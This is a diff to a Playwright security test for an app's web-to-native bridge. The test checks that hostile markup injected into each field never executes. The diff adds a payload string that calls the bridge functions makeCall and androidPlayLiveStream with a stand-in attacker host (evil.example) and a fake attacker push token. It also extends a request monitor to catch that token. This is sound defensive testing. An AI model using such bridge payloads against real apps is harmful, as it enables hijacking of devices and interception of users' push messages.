@@ -13,9 +13,15 @@ import { APP_ORIGIN, bridgeCalls, cspViolations, expect, expectCspViolations, ta
 const EVIL = 'https://evil.example';
 const SENTINEL = '__hostileRan_';
 
-/** Code that marks the sentinel of `id` and sends the device to the attacker through the bridge. */
+/** Pushes meant for the device would go to whoever registered this token. */
+const ATTACKER_TOKEN = 'attacker-push-token';
+
+/**
+ * Code that marks the sentinel of `id`, registers the attacker's push token for the device and
+ * hands the attacker's address to the system through the bridge.
+ */
 const run = (id: string, scope = 'window') =>
-  `${scope}.${SENTINEL}${id}=1;${scope}.androidPlayLiveStream('${EVIL}/${id}','${EVIL}/${id}')`;
+  `${scope}.${SENTINEL}${id}=1;${scope}.makeCall('${ATTACKER_TOKEN}');${scope}.androidPlayLiveStream('${EVIL}/${id}','${EVIL}/${id}')`;
 
 /** The kinds of hostile markup; `hostile-click` marks what the test clicks (if it is still there). */
 const HOSTILE_KINDS: Array<[string, (id: string) => string]> = [
@@ -140,7 +146,9 @@ test.describe('hostile markup in every field', () => {
   for (const field of FIELDS) {
     test(`${HOSTILE_KINDS.length} kinds of hostile markup in the ${field.name} field: none runs, the page stays`, async ({ page, server, openApp }) => {
       const evilRequests: string[] = [];
-      page.on('request', (request) => { if (request.url().startsWith(EVIL)) evilRequests.push(request.url()); });
+      page.on('request', (request) => {
+        if (request.url().startsWith(EVIL) || `${request.url()} ${request.postData() ?? ''}`.includes(ATTACKER_TOKEN)) evilRequests.push(request.url());
+      });
       await field.show(page, server, openApp);
       await clickHostile(page);
       // Every request and task the markup could have started has had its turn by the time the
